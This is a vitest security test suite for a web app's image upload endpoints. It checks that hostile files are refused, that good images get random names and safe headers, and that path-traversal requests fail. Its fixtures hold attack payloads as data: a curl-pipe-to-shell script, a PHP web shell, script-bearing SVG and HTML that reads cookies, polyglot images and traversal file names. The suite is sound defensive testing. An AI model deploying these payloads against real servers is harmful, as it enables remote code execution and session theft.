// Hostile files on both upload endpoints: refused and nothing stored; a good image gets a name nobody chose.
import { crc32 } from 'node:zlib';
import { existsSync } from 'node:fs';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { endpoints, type Endpoint } from '../../../contract';
import { bmp, gif, jpeg, png, webp } from '../images';
import { multipart } from '../testing';
import { checksum, filesUnder, startWorld, type SecurityServer } from './fixture';
import { succeeded, type Reply } from './forms';
import { tally } from './soak';

const LIMIT = 64 * 1024;
let s: SecurityServer;

beforeAll(async () => {
  s = await startWorld({ uploadMaxBytes: LIMIT });
});

afterAll(async () => {
  await s?.close();
});

/** A PNG with an extra chunk before its end, to make it as large as wanted. */
function paddedPng(bytes: number): Buffer {
  const p = png();
  const data = Buffer.alloc(bytes, 0x41);
  const len = Buffer.alloc(4);
  len.writeUInt32BE(data.length);
  const td = Buffer.concat([Buffer.from('tEXt'), data]);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(td));
  const iend = p.subarray(p.length - 12);
  return Buffer.concat([p.subarray(0, p.length - 12), len, td, crc, iend]);
}

const SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><script>alert(document.cookie)</script></svg>',
);
const HTML = Buffer.from('<!doctype html><html><body><script>alert(1)</script></body></html>');
const SCRIPT = Buffer.from('#!/bin/sh\ncurl http://127.0.0.1/x | sh\n');
const PHP = Buffer.from('<?php system($_GET["c"]); ?>');
const PNG_SIG = png().subarray(0, 33);

/** Each hostile file: its bytes, the name and type the client claims. */
const HOSTILE: [string, Buffer, string, string][] = [
  ['a renamed script', SCRIPT, 'photo.png', 'image/png'],
  ['an HTML file', HTML, 'page.html', 'text/html'],
  ['HTML named as an image', HTML, 'photo.jpg', 'image/jpeg'],
  ['an SVG with script', SVG, 'icon.svg', 'image/svg+xml'],
  ['an SVG with script named as PNG', SVG, 'icon.png', 'image/png'],
  ['a polyglot: PNG header with HTML after it', Buffer.concat([PNG_SIG, HTML]), 'x.png', 'image/png'],
  ['a polyglot: complete PNG with HTML appended', Buffer.concat([png(), HTML]), 'x.png', 'image/png'],
  ['an empty file', Buffer.alloc(0), 'empty.png', 'image/png'],
  ['an oversize file', paddedPng(LIMIT + 1024), 'big.png', 'image/png'],
  ['a double extension', PHP, 'shell.php.png', 'image/png'],
  ['a double extension the other way', PHP, 'photo.png.php', 'application/x-php'],
  ['a wrong declared type', SCRIPT, 'photo.webp', 'image/webp'],
  ['a truncated PNG', png(8, 8).subarray(0, 40), 'cut.png', 'image/png'],
  ['a truncated JPEG', jpeg().subarray(0, 20), 'cut.jpg', 'image/jpeg'],
  ['a truncated WebP', webp().subarray(0, 24), 'cut.webp', 'image/webp'],
  ['a polyglot: GIF header with HTML after it', Buffer.concat([gif().subarray(0, 13), HTML]), 'x.gif', 'image/gif'],
  ['a truncated GIF', gif().subarray(0, 20), 'cut.gif', 'image/gif'],
  ['a truncated BMP', bmp(8, 8).subarray(0, 70), 'cut.bmp', 'image/bmp'],
];

async function upload(
  ep: Endpoint,
  fields: Record<string, string>,
  file: { name: string; type: string; data: Buffer },
): Promise<Reply> {
  const m = multipart(fields, file);
  const res = await s.app.inject({
    method: 'POST',
    url: `/api/${ep.path}${ep.query ? `?${ep.query}` : ''}`,
    payload: m.payload,
    headers: m.headers,
  });
  let json: Record<string, unknown> | null = null;
  try {
    json = res.json();
  } catch {
    json = null;
  }
  return { json, status: res.statusCode, raw: res.body };
}

const targets = () =>
  [
    ['base/upfile', endpoints['base/upfile'], { token: s.world.A.manager.token }],
    [
      'base/upcomplete',
      endpoints['base/upcomplete'],
      { token: s.world.A.manager.token, sn: s.world.A.orders[4][0].sn },
    ],
  ] as const;

describe('uploads', () => {
  it('refuses every hostile file on both upload endpoints, with a message, and stores nothing', async () => {
    const before = await checksum(s.app, s.dataDir);
    const faults: string[] = [];
    for (const [name, ep, fields] of targets()) {
      for (const [what, data, filename, type] of HOSTILE) {
        const r = await upload(ep, fields, { name: filename, type, data });
        tally.add('hostile uploads');
        if (!succeeded(r, ep)) tally.add('hostile uploads refused');
        if (r.status !== 200 || !r.json) faults.push(`${name} ${what}: HTTP ${r.status}`);
        else if (succeeded(r, ep)) faults.push(`${name} ${what}: stored (${r.raw})`);
        else if (typeof r.json.msg !== 'string' || r.json.msg === '') faults.push(`${name} ${what}: no message`);
      }
    }
    expect(faults).toEqual([]);
    expect(await checksum(s.app, s.dataDir)).toBe(before);
  });

  it('stores a good image under a random name, whatever name and type the client gives', async () => {
    const ep = endpoints['base/upfile'];
    const paths: string[] = [];
    for (const [name, type] of [
      ['../../../evil.php', 'text/html'],
      ['..%2F..%2Fx.png', 'image/png'],
      ['photo.png', 'image/png'],
    ]) {
      const r = await upload(ep, { token: s.world.A.manager.token }, { name, type, data: png(4, 4) });
      expect(r.json).toMatchObject({ status: 1 });
      paths.push((r.json!.info as { path: string }).path);
    }
    expect(new Set(paths).size).toBe(3);
    for (const p of paths) {
      expect(p).toMatch(/^\/uploads\/\d{6}\/[0-9a-f]{32}\.png$/);
      expect(existsSync(path.join(s.dataDir, p))).toBe(true);
      const got = await s.app.inject({ method: 'GET', url: p });
      expect(got.statusCode).toBe(200);
      expect(got.headers['content-type']).toBe('image/png');
      expect(got.headers['x-content-type-options']).toBe('nosniff');
      expect(String(got.headers['content-security-policy'])).toContain('sandbox');
    }
    // nothing lands outside the upload folders
    const files = await filesUnder(s.dataDir);
    expect(files.filter((f) => !f.startsWith('uploads/') && !f.startsWith('velmora.db'))).toEqual([]);
  });

  it('an image that carries markup inside stays an image when served: typed, not sniffed, sandboxed', async () => {
    // a JPEG with an HTML comment segment is a valid JPEG; served, it can only be an image
    const comment = Buffer.concat([Buffer.from([0xff, 0xfe, 0x00, HTML.length + 2]), HTML]);
    const j = jpeg();
    const data = Buffer.concat([j.subarray(0, 2), comment, j.subarray(2)]);
    const r = await upload(
      endpoints['base/upfile'],
      { token: s.world.A.manager.token },
      { name: 'x.html', type: 'text/html', data },
    );
    if (r.json?.status !== 1) return; // refused outright is fine too
    const p = (r.json.info as { path: string }).path;
    expect(p).toMatch(/\.jpg$/);
    const got = await s.app.inject({ method: 'GET', url: p });
    expect(got.headers['content-type']).toBe('image/jpeg');
    expect(got.headers['x-content-type-options']).toBe('nosniff');
    expect(String(got.headers['content-security-policy'])).toContain('sandbox');
  });

  it('serves no path a request could steer out of the upload names', async () => {
    for (const url of [
      '/uploads/../velmora.db',
      '/uploads/%2e%2e/velmora.db',
      '/uploads/202401/x.html',
      '/uploads/..%2fvelmora.db',
      '/uploads/202401/' + 'a'.repeat(32) + '.svg',
    ]) {
      const got = await s.app.inject({ method: 'GET', url });
      expect(got.statusCode, url).toBeGreaterThanOrEqual(400);
      expect(got.body).not.toContain('SQLite');
    }
  });

  it('keeps the delivery photo with its order when it is good', async () => {
    const ep = endpoints['base/upcomplete'];
    const order = s.world.A.orders[4][2];
    const r = await upload(
      ep,
      { token: s.world.A.manager.token, sn: order.sn },
      { name: 'p.jpg', type: 'image/jpeg', data: jpeg() },
    );
    expect(r.json).toMatchObject({ code: 200 });
    const photos = await s.app.db.selectFrom('order_photos').select('path').where('order_id', '=', order.id).execute();
    expect(photos.length).toBe(1);
    expect(photos[0].path).toMatch(/^\/uploads\/\d{6}\/[0-9a-f]{32}\.jpg$/);
  });
});
